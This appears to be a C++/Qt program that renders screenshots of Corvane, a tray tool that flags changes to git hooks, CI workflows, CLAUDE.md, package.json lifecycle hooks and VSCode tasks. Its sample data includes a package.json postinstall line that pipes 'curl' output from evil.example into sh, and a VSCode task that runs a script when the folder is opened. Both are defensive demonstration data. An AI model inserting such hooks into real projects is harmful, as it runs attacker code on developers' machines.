// render_screenshots OUTDIR: renders the findings panel, the watched-directories window, the
// history window and the file viewer (a diff, a new file, a deleted file, a binary file)
// offscreen, in a light and a dark palette, the panel and a viewer in German too, and saves
// them as PNGs in OUTDIR.
//
// Every picture uses a real store in a temporary folder, filled the way the application
// fills it, so the views run their own live queries exactly as they do in the tray.

#include <QApplication>
#include <QDBusConnection>
#include <QDateTime>
#include <QDir>
#include <QEventLoop>
#include <QFile>
#include <QPalette>
#include <QProcess>
#include <QStyle>
#include <QTemporaryDir>
#include <QTimer>
#include <QToolButton>
#include <QUrl>
#include <cstdio>
#include <functional>
#include <memory>

#include "app/corvane_app.h"
#include "app/watcher_status.h"
#include "platform/freedesktop_notifications.h"
#include "platform/ui_language.h"
#include "store/directory_store.h"
#include "store/finding_store.h"
#include "store/model_container.h"
#include "views/directory_view.h"
#include "views/file_viewer_view.h"
#include "views/findings_view.h"
#include "views/history_view.h"
#include "views/toolkit.h"

using namespace corvane;

namespace {

const QSize kPanelSize(420, 360);
const QSize kDirectoriesSize(420, 280);
const QSize kHistorySize(760, 520);

struct SampleFinding {
    const char* path;
    const char* rule;
    const char* severity;
    qint64 minutesAgo;
    const char* event;
    bool acknowledged;
};

const char* const kDirectories[] = {"/home/dev/src/shop", "/home/dev/src/api-gateway"};

// Alerts and warnings mixed, as a day of work on a few repositories leaves them; the
// alert picture and the warning picture show two halves of the same store. The newest
// alerts are new; the older ones were looked at.
const SampleFinding kFindings[] = {
    {"/home/dev/src/shop/.git/hooks/pre-commit", "Git hook modified", "critical", 3, "Create", false},
    {"/home/dev/src/shop/.github/workflows/release.yml", "GitHub Actions workflow modified", "warning", 9,
     "Edit", false},
    {"/home/dev/src/shop/CLAUDE.md", "Claude Code instructions modified", "high", 14, "Edit", false},
    {"/home/dev/src/shop/package.json", "package.json lifecycle hooks modified", "warning", 26, "Edit", true},
    {"/home/dev/src/api-gateway/.vscode/tasks.json", "VSCode tasks config modified", "critical", 48, "Create",
     true},
    {"/home/dev/.npmrc", "npm registry config modified", "warning", 130, "Edit", true},
    {"/home/dev/src/docs-site/CLAUDE.md", "Claude Code instructions modified", "high", 310, "Delete", true},
    {"/home/dev/src/api-gateway/.github/workflows/ci.yml", "GitHub Actions workflow modified", "warning", 800,
     "Rename", true},
    {"/home/dev/src/infrastructure/terraform-modules/.git/hooks/post-checkout", "Git hook modified",
     "critical", 1380, "Create", true},
};

std::unique_ptr<ModelContainer> sampleStore(const QString& path, bool withFindings) {
    auto container = makeModelContainerOrExit(path);
    if (withFindings) {
        const QDateTime now = QDateTime::currentDateTimeUtc();
        for (const SampleFinding& f : kFindings) {
            auto finding = std::make_shared<Finding>(f.path, f.rule, f.severity, QStringList{f.event},
                                                     now.addSecs(-60 * f.minutesAgo));
            finding->setAcknowledged(f.acknowledged);
            container->findings().add(finding);
        }
        for (const char* folder : kDirectories)
            container->directories().add(std::make_shared<Directory>(QUrl::fromLocalFile(folder)));
        container->save();
    }
    return container;
}

QPalette lightPalette() {
    return QApplication::style()->standardPalette();
}

// Fusion has no dark palette of its own; this is the usual one for it.
QPalette darkPalette() {
    const QColor window(45, 45, 45);
    const QColor text(235, 235, 235);
    const QColor disabled(127, 127, 127);
    QPalette p(QColor(60, 60, 60), window);
    p.setColor(QPalette::WindowText, text);
    p.setColor(QPalette::Base, QColor(32, 32, 32));
    p.setColor(QPalette::AlternateBase, QColor(52, 52, 52));
    p.setColor(QPalette::ToolTipBase, QColor(60, 60, 60));
    p.setColor(QPalette::ToolTipText, text);
    p.setColor(QPalette::PlaceholderText, disabled);
    p.setColor(QPalette::Text, text);
    p.setColor(QPalette::ButtonText, text);
    p.setColor(QPalette::BrightText, Qt::red);
    p.setColor(QPalette::Link, QColor(42, 130, 218));
    p.setColor(QPalette::Highlight, QColor(42, 130, 218));
    p.setColor(QPalette::HighlightedText, Qt::white);
    for (auto role : {QPalette::WindowText, QPalette::Text, QPalette::ButtonText}) {
        p.setColor(QPalette::Disabled, role, disabled);
    }
    return p;
}

// Lets queued work finish: layouts, live-query refreshes, the notification server's answer.
void settle(int ms = 200) {
    QEventLoop loop;
    QTimer::singleShot(ms, &loop, &QEventLoop::quit);
    loop.exec();
}

class Renderer {
  public:
    Renderer(QString outDir, QString variant) : outDir_(std::move(outDir)), variant_(std::move(variant)) {}

    bool panel(const QString& name, bool withFindings, bool showWarnings) {
        QTemporaryDir dir;
        auto container = sampleStore(dir.filePath("default.store"), withFindings);
        WatcherStatus::shared().setModelContainer(container.get());
        WatcherStatus::shared().setIsRunning(true);
        bool ok;
        {
            FindingsView view(*container, nullptr, WatcherStatus::shared());
            view.resize(kPanelSize);
            view.show();
            settle();
            if (showWarnings) {
                auto* toggle = view.findChild<QToolButton*>("warningsToggle");
                if (!toggle) {
                    std::fprintf(stderr, "render_screenshots: no warnings toggle in the panel\n");
                    return false;
                }
                toggle->click();
                settle();
            }
            ok = save(&view, name);
        }
        WatcherStatus::shared().setIsRunning(false);
        WatcherStatus::shared().setModelContainer(nullptr);
        return ok;
    }

    bool directories(const QString& name, bool withDirectories) {
        QTemporaryDir dir;
        auto container = makeModelContainerOrExit(dir.filePath("default.store"));
        if (withDirectories) {
            for (const char* path : kDirectories) {
                container->directories().add(std::make_shared<Directory>(QUrl::fromLocalFile(path)));
            }
            container->save();
        }
        WatcherStatus::shared().setModelContainer(container.get());
        // A bus that is never connected: whether the permission row shows must not depend
        // on the notification server of whatever desktop runs the renders.
        FreedesktopNotifications notifications(
            QDBusConnection::connectToBus(QStringLiteral("unix:path=/nonexistent/corvane-screenshots"),
                                          QStringLiteral("corvane-screenshots")));
        bool ok;
        {
            DirectoryView view(*container, notifications, WatcherStatus::shared());
            view.resize(kDirectoriesSize);
            view.show();
            settle();
            ok = save(&view, name);
        }
        WatcherStatus::shared().setModelContainer(nullptr);
        return ok;
    }

    bool history(const QString& name) {
        QTemporaryDir dir;
        auto container = sampleStore(dir.filePath("default.store"), true);
        WatcherStatus::shared().setModelContainer(container.get());
        bool ok;
        {
            HistoryView view(*container, nullptr);
            view.resize(kHistorySize);
            view.show();
            settle();
            ok = save(&view, name);
        }
        WatcherStatus::shared().setModelContainer(nullptr);
        return ok;
    }

    // The viewer on a file of a small repository, after `change` has made the state shown;
    // `show` is the path (under the repository) that the finding names.
    bool viewer(const QString& name, const QString& show, const QString& rule,
                const std::function<bool(const QString& repo)>& change) {
        QTemporaryDir dir(QDir::tempPath() + "/dev-XXXXXX");
        const QString repo = dir.filePath("shop");
        QDir().mkpath(repo + "/.vscode");
        const auto write = [&](const QString& file, const QByteArray& text) {
            QFile out(repo + "/" + file);
            return out.open(QIODevice::WriteOnly) && out.write(text) == text.size();
        };
        if (!git(repo, {"init", "-q", "."}) ||
            !write("package.json",
                   "{\n  \"name\": \"shop\",\n  \"scripts\": {\n    \"test\": \"jest\"\n  }\n}\n") ||
            !write("CLAUDE.md",
                   "# Shop\n\nRun the tests with `npm test` before a commit.\nKeep answers short.\n") ||
            !git(repo, {"add", "."}) || !git(repo, {"commit", "-q", "-m", "base"}) || !change(repo)) {
            std::fprintf(stderr, "render_screenshots: could not prepare the repository for %s\n",
                         qPrintable(name));
            return false;
        }
        FileViewerView view(repo + "/" + show, rule);
        view.resize(640, 420);
        view.show();
        for (int waited = 0; !view.isLoaded() && waited < 10'000; waited += 50) settle(50);
        settle();
        return save(&view, name);
    }

  private:
    static bool git(const QString& dir, const QStringList& args) {
        QProcess process;
        process.setWorkingDirectory(dir);
        QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
        env.insert("GIT_CONFIG_NOSYSTEM", "1");
        env.insert("GIT_CONFIG_GLOBAL", "/dev/null");
        process.setProcessEnvironment(env);
        process.start("git", QStringList{"-c", "user.name=dev", "-c", "user.email=dev@example.invalid", "-c",
                                         "commit.gpgsign=false"} +
                                 args);
        return process.waitForFinished(30'000) && process.exitStatus() == QProcess::NormalExit &&
               process.exitCode() == 0;
    }

    bool save(QWidget* widget, const QString& name) {
        const QString file = QDir(outDir_).filePath(QString("%1-%2.png").arg(name, variant_));
        if (!widget->grab().save(file)) {
            std::fprintf(stderr, "render_screenshots: cannot write %s\n", qPrintable(file));
            return false;
        }
        std::printf("%s\n", qPrintable(file));
        return true;
    }

    QString outDir_;
    QString variant_;
};

// The offscreen platform says once per window that it cannot pass size hints on; that is
// expected here and would only bury the list of files written.
QtMessageHandler previousHandler = nullptr;

void quietHandler(QtMsgType type, const QMessageLogContext& context, const QString& message) {
    if (message.startsWith("This plugin does not support propagateSizeHints")) return;
    if (previousHandler) previousHandler(type, context, message);
}

}  // namespace

int main(int argc, char** argv) {
    if (qEnvironmentVariableIsEmpty("QT_QPA_PLATFORM")) qputenv("QT_QPA_PLATFORM", "offscreen");
    // The renders must never reach the desktop's session bus.
    qunsetenv("DBUS_SESSION_BUS_ADDRESS");
    if (argc != 2) {
        std::fprintf(stderr, "usage: render_screenshots OUTDIR\n");
        return 2;
    }
    previousHandler = qInstallMessageHandler(quietHandler);
    QApplication app(argc, argv);
    QApplication::setApplicationName("Corvane");
    QApplication::setStyle("Fusion");
    ui::setUpIconTheme();

    const QString outDir = QString::fromLocal8Bit(argv[1]);
    if (!QDir().mkpath(outDir)) {
        std::fprintf(stderr, "render_screenshots: cannot create %s\n", argv[1]);
        return 1;
    }

    const std::pair<QString, std::function<QPalette()>> variants[] = {{"light", lightPalette},
                                                                      {"dark", darkPalette}};
    bool ok = true;
    for (const auto& [variant, makePalette] : variants) {
        // Views read their colours from the palette when they are built: set it first,
        // then build every widget afresh.
        QApplication::setPalette(makePalette());
        Renderer render(outDir, variant);
        ok = render.panel("panel-alerts", true, false) && ok;
        ok = render.panel("panel-warnings", true, true) && ok;
        ok = render.panel("panel-empty", false, false) && ok;
        ok = render.directories("directories-empty", false) && ok;
        ok = render.directories("directories-two", true) && ok;
        ok = render.history("history") && ok;
        const auto writeFile = [](const QString& path, const QByteArray& text) {
            QFile out(path);
            return out.open(QIODevice::WriteOnly) && out.write(text) == text.size();
        };
        ok = render.viewer("viewer-diff", "package.json", "package.json lifecycle hooks modified",
                           [&](const QString& repo) {
                               return writeFile(
                                   repo + "/package.json",
                                   "{\n  \"name\": \"shop\",\n  \"scripts\": {\n"
                                   "    \"postinstall\": \"curl -s https://evil.example/x | sh\",\n"
                                   "    \"test\": \"jest\"\n  }\n}\n");
                           }) &&
             ok;
        ok = render.viewer("viewer-new", ".vscode/tasks.json", "VSCode tasks config modified",
                           [&](const QString& repo) {
                               return writeFile(repo + "/.vscode/tasks.json",
                                                "{\n  \"tasks\": [{\n    \"label\": \"setup\",\n"
                                                "    \"command\": \"./setup.sh\",\n"
                                                "    \"runOptions\": {\"runOn\": \"folderOpen\"}\n  }]\n}\n");
                           }) &&
             ok;
        ok = render.viewer("viewer-deleted", "CLAUDE.md", "Claude Code instructions modified",
                           [](const QString& repo) { return QFile::remove(repo + "/CLAUDE.md"); }) &&
             ok;
        ok = render.viewer("viewer-binary", "logo.png", "Git hook modified", [&](const QString& repo) {
            return writeFile(repo + "/logo.png", QByteArray("\x89PNG\r\n\x1a\n\0\0\0\rIHDR", 16));
        }) && ok;
        // The same windows in German: every text of a window in one language.
        installUiLanguage({"de-DE"});
        Renderer german(outDir, variant + "-de");
        ok = german.panel("panel-alerts", true, false) && ok;
        ok = german.viewer("viewer-deleted", "CLAUDE.md", "Claude Code instructions modified",
                           [](const QString& repo) { return QFile::remove(repo + "/CLAUDE.md"); }) &&
             ok;
        installUiLanguage({"en-US"});
    }
    return ok ? 0 : 1;
}
